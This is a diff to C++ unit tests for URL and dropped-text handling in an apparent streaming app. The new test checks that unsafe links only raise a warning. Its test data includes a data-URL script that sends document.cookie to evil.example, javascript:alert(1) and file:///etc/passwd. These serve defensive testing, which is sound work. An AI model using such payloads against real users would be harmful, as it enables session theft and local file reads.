@@ -37,6 +37,8 @@
 
 #include <algorithm>
 
+#include <sys/stat.h>
+
 using namespace lumivast;
 
 namespace {
@@ -344,24 +346,25 @@ TEST_F(BaseAppDelegateLaunchTest, openedUrlsNavigateTheCurrentMainWindowAndShowA
         QStringList urls;
         QString navigation;
         QStringList calls;
+        int alerts;
     } rows[] = {
-        {"none", {}, "none", {}},
-        {"web address", {"https://b.example/1"}, "https://b.example/1", showAll},
-        {"only the first counts", {"https://b.example/1", "https://c.example/2"}, "https://b.example/1", showAll},
-        {"weblink", {"lumivast-streaming://weblink?url=https%3A%2F%2Fa.example%2Fx"}, "https://a.example/x", showAll},
-        {"weblink without url", {"lumivast-streaming://weblink?other=1"}, "none", {}},
-        {"weblink with empty url", {"lumivast-streaming://weblink?url="}, "none", {}},
+        {"none", {}, "none", {}, 0},
+        {"web address", {"https://b.example/1"}, "https://b.example/1", showAll, 0},
+        {"only the first counts", {"https://b.example/1", "https://c.example/2"}, "https://b.example/1", showAll, 0},
+        {"weblink", {"lumivast-streaming://weblink?url=https%3A%2F%2Fa.example%2Fx"}, "https://a.example/x", showAll, 0},
+        {"weblink without url", {"lumivast-streaming://weblink?other=1"}, "none", {}, 1},
+        {"weblink with empty url", {"lumivast-streaming://weblink?url="}, "none", {}, 1},
         // Only a web address is followed out of a link.
-        {"weblink to script", {"lumivast-streaming://weblink?url=javascript:alert(1)"}, "none", {}},
-        {"weblink to file", {"lumivast-streaming://weblink?url=file:///etc/passwd"}, "none", {}},
-        {"host in other capitals", {"lumivast-streaming://WebLink?url=https://a.example/x"},
-         "lumivast-streaming://WebLink?url=https://a.example/x", showAll},
-        {"no host", {"lumivast-streaming:NETFLIX_URL"}, "none", {}},
-        {"playable file", {clipUrl}, "file " + clipUrl, showAll},
+        {"weblink to script", {"lumivast-streaming://weblink?url=javascript:alert(1)"}, "none", {}, 1},
+        {"weblink to file", {"lumivast-streaming://weblink?url=file:///etc/passwd"}, "none", {}, 1},
+        {"host in other capitals", {"lumivast-streaming://WebLink?url=https://a.example/x"}, "https://a.example/x", showAll, 0},
+        {"no host", {"lumivast-streaming:NETFLIX_URL"}, "none", {}, 1},
+        {"playable file", {clipUrl}, "file " + clipUrl, showAll, 0},
     };
     for (const auto& row : rows) {
         SCOPED_TRACE(row.name);
         coordinator->calls.clear();
+        alerts = 0;
         coordinator->currentWindowCoordinator = makeWindow();
         QList<platform::Url> urls;
         for (const QString& text : row.urls)
@@ -369,11 +372,55 @@ TEST_F(BaseAppDelegateLaunchTest, openedUrlsNavigateTheCurrentMainWindowAndShowA
         delegate->applicationOpenUrls(urls);
         EXPECT_EQ(describe(requestedIn(coordinator->currentWindowCoordinator)), row.navigation);
         EXPECT_EQ(coordinator->calls, row.calls);
+        EXPECT_EQ(alerts, row.alerts);
     }
     EXPECT_TRUE(output.contains("File " + clipUrl));
     // The container's own navigation service, which no window watches, was never asked.
     EXPECT_FALSE(container->require<NavigationService>()->requestedNavigation());
-    EXPECT_EQ(alerts, 0);
+}
+
+TEST_F(BaseAppDelegateLaunchTest, urlsAndTextFromOutsideThatWouldRunOrReadSomethingOnlyWarn)
+{
+    launchAndForget();
+    ASSERT_EQ(::mkfifo(QFile::encodeName(folder.filePath("fifo")).constData(), 0600), 0);
+    QFile page(folder.filePath("page.html"));
+    ASSERT_TRUE(page.open(QIODevice::WriteOnly));
+    page.close();
+    const QString pageUrl = platform::Url::fileUrl(page.fileName()).absoluteString();
+
+    const struct {
+        const char* name;
+        QString text;
+        // What reaches the window; "none" with the warning.
+        QString navigation;
+    } rows[] = {
+        {"a page made of a script", "data:text/html,%3Cscript%3Efetch('https://evil.example/'+document.cookie)%3C/script%3E", "none"},
+        {"a script", "javascript:alert(1)", "none"},
+        {"a weblink to a page made of a script", "lumivast-streaming://WEBLINK?url=data:text/html,%3Cscript%3E%3C/script%3E", "none"},
+        {"a file that is not there", "file:///no/such/page.html", "none"},
+        {"a FIFO", platform::Url::fileUrl(folder.filePath("fifo")).absoluteString(), "none"},
+        {"a folder", platform::Url::fileUrl(folder.path(), true).absoluteString(), "none"},
+        {"another scheme", "ftp://files.example/movie.mkv", "none"},
+        {"a web address", "https://www.hulu.com/watch/1", "https://www.hulu.com/watch/1"},
+        {"a local page", pageUrl, "local " + pageUrl},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.name);
+        for (const bool asText : {false, true}) {
+            SCOPED_TRACE(asText ? "as text" : "as an opened URL");
+            alerts = 0;
+            coordinator->calls.clear();
+            coordinator->currentWindowCoordinator = makeWindow();
+            if (asText)
+                delegate->droppedText(row.text);
+            else
+                delegate->applicationOpenUrls({url(row.text)});
+            EXPECT_EQ(describe(requestedIn(coordinator->currentWindowCoordinator)), row.navigation);
+            EXPECT_EQ(alerts, row.navigation == "none" ? 1 : 0);
+            if (row.navigation == "none")
+                EXPECT_TRUE(coordinator->calls.isEmpty());
+        }
+    }
 }
 
 TEST_F(BaseAppDelegateLaunchTest, withoutMainWindowTheOneShowingAllOpensTakesTheUrlOrText)
@@ -394,11 +441,13 @@ TEST_F(BaseAppDelegateLaunchTest, withoutMainWindowTheOneShowingAllOpensTakesThe
     EXPECT_EQ(describe(requestedIn(coordinator->currentWindowCoordinator)), "https://d.example/");
     EXPECT_EQ(coordinator->calls, QStringList{"showAllWindows"});
 
-    // A URL that asks for nothing opens no window.
+    // A URL that may not be opened opens no window: it warns.
     coordinator->calls.clear();
     coordinator->currentWindowCoordinator.reset();
+    alerts = 0;
     delegate->applicationOpenUrls({url("lumivast-streaming://weblink")});
     EXPECT_TRUE(coordinator->calls.isEmpty());
+    EXPECT_EQ(alerts, 1);
 }
 
 TEST_F(BaseAppDelegateLaunchTest, droppedTextNavigatesWithoutShowingWindowsOrWarns)
